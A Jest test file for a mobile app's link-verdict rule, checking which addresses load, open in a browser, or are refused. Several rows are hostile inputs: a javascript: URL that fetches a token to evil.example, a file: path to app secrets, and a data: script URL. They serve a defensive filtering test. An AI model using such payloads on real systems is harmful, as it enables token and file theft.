/*
 * Checks linkVerdict with a table that pairs an address and a busy state with the expected
 * verdict, then checks what a refusal writes to the log. The rows follow the order of the rule:
 * own document first, then the scheme, then the two busy flags.
 */
import { setLogSilent } from '@/core/log';
import { captureConsole } from '@test/helpers/consoleCapture';

import { linkVerdict, type LinkState } from './linkRule';

/**
 * Rows spread this state and raise one flag at a time, so a busy refusal has a single cause.
 */
const idle: LinkState = { isSending: false, isBrowserShowing: false };

describe('loads a task’s description starts', () => {
  // The address about:blank appears twice with opposite verdicts: isOwnDocument decides, not the
  // address.
  test.each<[string, string, boolean, LinkState, string]>([
    ['its own document', 'about:srcdoc', true, idle, 'load'],
    ['its own document during a verdict', 'about:blank', true, { ...idle, isSending: true }, 'load'],
    ['an https link', 'https://hivora.app/help', false, idle, 'openBrowser'],
    ['an http link', 'http://example.org/a', false, idle, 'openBrowser'],
    ['a link in capitals', 'HTTPS://EXAMPLE.ORG', false, idle, 'openBrowser'],
    ['javascript:', 'javascript:alert(1)', false, idle, 'refuse'],
    ['file:', 'file:///data/data/app/secret', false, idle, 'refuse'],
    ['data:', 'data:text/html,<script>1</script>', false, idle, 'refuse'],
    ['intent:', 'intent://scan#Intent;end', false, idle, 'refuse'],
    ['the app’s own scheme', 'hivora://wallet', false, idle, 'refuse'],
    ['about:blank after the load', 'about:blank', false, idle, 'refuse'],
    ['a link during a verdict', 'https://hivora.app/help', false, { ...idle, isSending: true }, 'refuse'],
    [
      'a link while the browser shows',
      'https://hivora.app/help',
      false,
      { ...idle, isBrowserShowing: true },
      'refuse',
    ],
  ])('%s: %s', (_case, url, isOwnDocument, state, verdict) => {
    // Refusals write to the log, and the silence has to end again because the last test reads that
    // output.
    setLogSilent(true);
    expect(linkVerdict({ url, isOwnDocument }, state)).toBe(verdict);
    setLogSilent(false);
  });

  test('a refused address is logged by its scheme only', () => {
    const output = captureConsole();
    linkVerdict({ url: 'javascript:fetch("https://evil.example/?t="+token)', isOwnDocument: false }, idle);
    jest.restoreAllMocks();
    expect(output.text()).toContain('"javascript"');
    expect(output.text()).not.toContain('evil.example');
  });
});
